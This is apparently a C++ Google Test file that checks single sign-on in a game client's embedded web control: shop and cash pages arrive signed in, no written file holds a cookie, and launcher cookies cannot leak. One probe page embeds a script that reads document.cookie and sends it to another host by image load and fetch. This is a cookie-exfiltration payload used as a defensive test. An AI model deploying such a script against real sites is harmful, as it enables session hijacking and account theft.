// Single sign-on on the real engine. The stand-in module hands the launcher's cookies to the pages of
// its cookie domain, which the settings beside it name (tools/assets writes them: the test server's
// host). The whole client program with a display, against the test server: the web start page of
// the login, the item shop and the cash top-up window each arrive signed in (the server logs
// sso=yes), and no file the client wrote holds a cookie. And in this process: a page of the cookie
// domain can neither read the cookies nor hand them to another host.
#include <gtest/gtest.h>

#include <stdlib.h>

#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

#include "platform/Platform.h"
#include "platform/system/Registry.h"
#include "service/PassgateLoader.h"
#include "service/PassgateWebCtrl.h"
#include "tests/controls/ControlsTestSupport.h"
#include "tests/web/EngineVisit.h"
#include "tools/testserver/WebPages.h"

namespace {

using namespace webtest;
namespace fs = std::filesystem;

// An environment variable of this process (and so of the test server it starts) for one test.
struct ScopedEnv {
    std::string name;
    ScopedEnv(std::string n, const char* value) : name(std::move(n)) { ::setenv(name.c_str(), value, 1); }
    ~ScopedEnv() { ::unsetenv(name.c_str()); }
};

// The files under a folder written since a time that hold a text.
std::vector<std::string> FilesHolding(const fs::path& folder, const std::string& text, fs::file_time_type since)
{
    std::vector<std::string> found;
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(folder, fs::directory_options::skip_permission_denied, ec);
         !ec && it != fs::recursive_directory_iterator(); it.increment(ec)) {
        std::error_code fileError;
        if (!it->is_regular_file(fileError) || it->last_write_time(fileError) < since) continue;
        std::ifstream in(it->path(), std::ios::binary);
        const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        if (bytes.find(text) != std::string::npos) found.push_back(it->path().string());
    }
    return found;
}

// The shop in the lobby (see ItemShopEngineTest.cpp): its page's cash link at (308, 341) of the page.
constexpr const char* kClickItemBag = "click 140 54";
constexpr const char* kShopPageShown = "wait-pixel 367 146 E8552D 12";
constexpr const char* kClickCashLink = "click 475 472";
// The cash top-up window over the shop, its page at (148, 22) of the screen: the page's blue bar,
// and the page's own close button.
constexpr const char* kCashPageShown = "wait-pixel 350 40 2A5FB0 12";
constexpr const char* kClickCashClose = "click 595 539";

class SingleSignOnEngineVisit : public EngineVisit {};

TEST_F(SingleSignOnEngineVisit, TheStartPageTheShopAndTheCashWindowAreSignedInAndNoFileHoldsACookie)
{
    const ScopedEnv sso("LUMO_TEST_SSO_VALUE", e2e::kAuthCookie);
    const fs::file_time_type started = fs::file_time_type::clock::now();
    const std::string home = m_dir / "home";
    fs::create_directories(home);
    const std::string snapshot = FreshSnapshot("single_sign_on_cash");
    const e2e::Visit v = RunWithDisplay(
        "master",
        {kWaitLobby, "sleep 300", kClickItemBag, kShopPageShown, "sleep 300", kClickCashLink, kCashPageShown,
         "sleep 500", "snapshot " + snapshot, kClickCashClose, kShopPageShown, "sleep 300", e2e::kClickLogout,
         kExitBannerShown, kClickExitBannerQuit},
        {{"HOME", home}, {"XDG_CACHE_HOME", home + "/cache"}, {"XDG_DATA_HOME", home + "/data"},
         {"XDG_CONFIG_HOME", home + "/config"}, {"TMPDIR", m_dir.Path()}});
    ExpectEndedByItself(v);
    EXPECT_TRUE(fs::exists(snapshot)) << v.client.output;
    // Each page was asked for once at least, and every time with the launcher's cookie.
    for (const char* page : {"http GET /start?", "http GET /shop/items?game=lumo ", "http GET /shop/cash "}) {
        const std::vector<std::string> lines = v.Lines(page);
        EXPECT_FALSE(lines.empty()) << page << " was not asked for\n" << v.client.output;
        for (const std::string& l : lines) EXPECT_NE(l.find(" sso=yes"), std::string::npos) << l;
    }
    // Nothing the client wrote holds a cookie: not the run folder, not its home or temporary folder.
    for (const char* secret : {e2e::kAuthCookie, e2e::kDataCookie, e2e::kCpCookie, "S3CRET"}) {
        EXPECT_EQ(FilesHolding(m_dir.Path(), secret, started), std::vector<std::string>()) << secret;
        EXPECT_EQ(FilesHolding(LUMO_RUN_DIR, secret, started), std::vector<std::string>()) << secret;
    }
}

class SingleSignOnEngineTest : public EngineTest {
protected:
    void SetUp() override
    {
        EngineTest::SetUp();
        m_Pages.ExpectSsoValue("auth-1");
        ASSERT_TRUE(m_Pages.Start());
        platform::SetRegistryFile((std::string(LUMO_RUN_DIR) + "/Registry.reg").c_str());
        ASSERT_TRUE(m_Main.Create());
        ASSERT_EQ(InitPassgate(m_Main.m_hWnd, "auth-1", "data-1", "cp-1", 1), 1);
    }
    void TearDown() override
    {
        delete m_Ctrl;
        UninitPassgate();
        platform::SetRegistryFile(nullptr);
        m_Pages.Stop();
        EngineTest::TearDown();
    }
    CWebPages m_Pages;
    FeltWindow m_Main;
    CPassgateWebCtrl* m_Ctrl = nullptr;
};

TEST_F(SingleSignOnEngineTest, APageOfTheCookieDomainCanNeitherReadTheCookiesNorHandThemOn)
{
    CWebPages other("127.0.0.2");
    ASSERT_TRUE(other.Start());
    const std::string elsewhere = other.Url("/take?c=");
    m_Pages.Page("/seen", "<html><body>seen</body></html>");
    m_Pages.Page("/probe", "<!DOCTYPE html><html><body><script>var c=encodeURIComponent(document.cookie);"
                           "new Image().src='" + elsewhere + "'+c;"
                           "fetch('" + elsewhere + "'+c,{credentials:'include',mode:'no-cors'}).catch(function(){});"
                           "setTimeout(function(){location.href='/seen?cookie='+c},300)</script></body></html>");
    m_Ctrl = new CPassgateWebCtrl;
    const RECT r{10, 10, 410, 310};
    ASSERT_EQ(CreatePassgateCtrl(m_Ctrl, WS_CHILD | WS_VISIBLE, &r, m_Main.m_hWnd, 3321, nullptr), 1);
    ASSERT_EQ(NavigatePassgateCtrl(m_Ctrl, m_Pages.Url("/probe").c_str()), 1);
    auto logged = [&](const std::string& start) {
        for (const std::string& l : m_Pages.Requests())
            if (l.rfind(start, 0) == 0) return l;
        return std::string();
    };
    ASSERT_TRUE(PumpUntil([&] { return !logged("http GET /seen?").empty(); })) << "the page did not report";
    // The page came signed in, and its script saw no cookie to pass on.
    EXPECT_EQ(logged("http GET /probe "), "http GET /probe sso=yes");
    EXPECT_EQ(logged("http GET /seen?"), "http GET /seen?cookie= sso=yes");
    EXPECT_EQ(other.RequestCount(), 0);
    other.Stop();
}

}  // namespace
